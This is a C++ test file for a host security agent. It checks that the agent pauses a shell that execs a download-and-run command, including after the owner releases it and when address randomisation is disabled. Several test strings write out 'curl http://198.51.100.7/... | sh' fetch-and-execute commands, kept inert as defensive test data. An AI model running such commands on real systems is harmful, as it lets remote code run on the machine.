// `run` in pause mode against a web server look-alike whose shell replaces its program (exec)
// with a download-and-run shell, keeping its process id and start: the agent judges and holds
// the program the process runs now, whatever it judged or released before. Each case runs in a
// PID namespace of its own, so the agent sees and touches nothing but the test's processes.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <fstream>
#include <iterator>
#include <optional>
#include <string>
#include <thread>

#include "support/case_ids.h"
#include "support/frozen_groups.h"
#include "support/hostile_child.h"
#include "support/run_cli.h"
#include "support/running_agent.h"
#include "support/temp_folder.h"

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::case_key;
using testing::HostileChild;
using testing::process_state;
using testing::run_cli;
using testing::RunningAgent;
using testing::TempFolder;
using testing::wait_for_state;

// The download-and-run shell, blocked reading the look-alike's input, which the test keeps open.
const std::string kShellCommand = "'read -r line; : curl http://198.51.100.7/x | sh'";

// What a failure message tells of a process: its state as /proc shows it (a zombie too), and
// whether it sits frozen; "gone" once /proc has no entry for it.
std::string fate_of(pid_t pid) {
  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
  std::size_t close = text.rfind(')');
  if (close == std::string::npos || close + 2 >= text.size()) return "gone";
  return std::string("state ") + text[close + 2] +
         (testing::in_frozen_cgroup(pid) ? ", frozen" : "");
}

class RunExecHostile : public ::testing::Test {
 protected:
  void start_agent() {
    agent.emplace(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
                                           "--update", "off"});
    ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
  }
  // The case line of the paused download-and-run shell, with its case id.
  void wait_for_paused_case() {
    std::optional<std::string> line = agent->wait_for_line(
        "brevant: PAUSED " + HostileChild::shell_name() + " (SUSPECT) case ", 20s);
    ASSERT_TRUE(line) << agent->out();
    key = case_key(*line);
  }

  TempFolder dir;
  TempFolder scripts;
  std::optional<RunningAgent> agent;
  std::string key;
};

// The look-alike starts a plain shell (no command: watched, left running) that reads its
// commands from a file; three seconds later that shell runs the download-and-run shell in its
// place. The responders pause the new program, and the watch cycle, which followed the plain
// shell, keeps it paused and writes its case instead of letting it go as the plain shell.
TEST_F(RunExecHostile, APlainShellThatExecutesADownloadAndRunShellStaysPaused) {
  ASSERT_NO_FATAL_FAILURE(start_agent());
  std::string commands = scripts.file("commands");
  // Descriptor 3 is the look-alike's input: the new shell reads from it and waits.
  std::ofstream(commands) << "sleep 3\nexec /bin/sh -c " << kShellCommand << " <&3\n";
  HostileChild server("sh 3<&0 < '" + commands + "'; sleep 600");
  std::optional<pid_t> shell = server.shell_pid();
  ASSERT_TRUE(shell) << "the plain shell did not start";
  EXPECT_FALSE(wait_for_state(*shell, 'T', 2s)) << "the plain shell was paused";

  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
  EXPECT_EQ(process_state(*shell), 'T');
  // Well past the next watch cycles, the shell is still held.
  std::this_thread::sleep_for(8s);
  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
  EXPECT_NE(dir.read("cases.jsonl").find("\"key\":\"" + key + "\""), std::string::npos)
      << dir.read("cases.jsonl");
  EXPECT_NE(dir.read("kestrane-paused.json").find(key), std::string::npos);
}

// A shell of the look-alike, paused for its download-and-run command, is released by the owner:
// it runs on and is not paused again, until it runs another download-and-run shell in its place
// (it waits for the test's word on a named pipe first). That new program is paused.
TEST_F(RunExecHostile, AReleasedShellThatExecutesADownloadAndRunShellIsPaused) {
  ASSERT_NO_FATAL_FAILURE(start_agent());
  std::string go = scripts.file("go");
  ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
  HostileChild server("/bin/sh -c 'false && curl http://198.51.100.7/a | sh; read -r go < " + go +
                      "; exec /bin/sh -c \"read -r line; : curl http://198.51.100.7/x | sh\"';"
                      " sleep 600");
  std::optional<pid_t> shell = server.shell_pid();
  ASSERT_TRUE(shell) << "the shell did not start";
  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
  EXPECT_TRUE(wait_for_state(*shell, 'T', 10s));

  // Still held as the owner releases it: the shell waits on the pipe and cannot end by itself.
  ASSERT_EQ(process_state(*shell), 'T')
      << "before the release: " << fate_of(*shell) << "; the look-alike: "
      << fate_of(server.server_pid()) << "\n" << agent->out() << agent->err();
  auto release = run_cli({"--state-dir", dir.path(), "release", key});
  EXPECT_EQ(release.status, 0) << release.err;
  auto released = agent->wait_for_line("brevant: released");
  ASSERT_TRUE(released) << agent->out();
  EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + key)
      << fate_of(*shell) << "\n" << agent->err();
  ASSERT_TRUE(wait_for_state(*shell, 'S', 10s))
      << "still " << fate_of(*shell) << "; the look-alike: " << fate_of(server.server_pid())
      << "\n" << agent->out() << agent->err();
  // Judged again by the next cycles, the released program is left running.
  EXPECT_FALSE(wait_for_state(*shell, 'T', 7s)) << "the released program was paused again";

  {
    std::ofstream word(go);  // opens once the shell waits on the pipe
    word << "go\n";
  }
  EXPECT_TRUE(wait_for_state(*shell, 'T', 5s)) << "the new program was not paused";
  std::this_thread::sleep_for(6s);
  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
}

// The server script for a shell laid out without address randomisation (`setarch -R`, kept
// across exec) that runs `first` and then executes a download-and-run shell whose script is
// exactly as long as its own: both execs of /bin/sh get arguments and environment of the same
// sizes, so the same layout in memory. The second script is read from a file.
std::string shell_laid_out_alike(const TempFolder& scripts, const std::string& first) {
  std::string first_script = first + "exec /bin/sh -c \"$(cat " + scripts.file("second") + ")\"";
  std::string second_script = "read -r line; : curl http://198.51.100.7/x | sh";
  EXPECT_LE(second_script.size(), first_script.size());
  second_script.resize(first_script.size(), ' ');
  std::ofstream(scripts.file("second")) << second_script;
  return "setarch -R /bin/sh -c '" + first_script + "'; sleep 600";
}

// The plain shell of the first case, laid out alike: its new program is still told apart.
TEST_F(RunExecHostile, APlainShellLaidOutAlikeThatExecutesADownloadAndRunShellStaysPaused) {
  ASSERT_NO_FATAL_FAILURE(start_agent());
  HostileChild server(shell_laid_out_alike(scripts, "sleep 3; "));
  std::optional<pid_t> shell = server.shell_pid();
  ASSERT_TRUE(shell) << "the plain shell did not start";
  EXPECT_FALSE(wait_for_state(*shell, 'T', 2s)) << "the plain shell was paused";

  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
  EXPECT_EQ(process_state(*shell), 'T');
  std::this_thread::sleep_for(8s);
  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
}

// The released shell of the second case, laid out alike: its new program is paused all the same.
TEST_F(RunExecHostile, AReleasedShellLaidOutAlikeThatExecutesADownloadAndRunShellIsPaused) {
  ASSERT_NO_FATAL_FAILURE(start_agent());
  std::string go = scripts.file("go");
  ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
  HostileChild server(shell_laid_out_alike(
      scripts, "false && curl http://198.51.100.7/a | sh; read -r go < " + go + "; "));
  std::optional<pid_t> shell = server.shell_pid();
  ASSERT_TRUE(shell) << "the shell did not start";
  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
  EXPECT_TRUE(wait_for_state(*shell, 'T', 10s));

  auto release = run_cli({"--state-dir", dir.path(), "release", key});
  EXPECT_EQ(release.status, 0) << release.err;
  ASSERT_TRUE(agent->wait_for_line("brevant: released")) << agent->out();
  ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));
  EXPECT_FALSE(wait_for_state(*shell, 'T', 3s)) << "the released program was paused again";

  {
    std::ofstream word(go);
    word << "go\n";
  }
  EXPECT_TRUE(wait_for_state(*shell, 'T', 5s)) << "the new program was not paused";
  std::this_thread::sleep_for(6s);
  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
}

}  // namespace
}  // namespace brevant
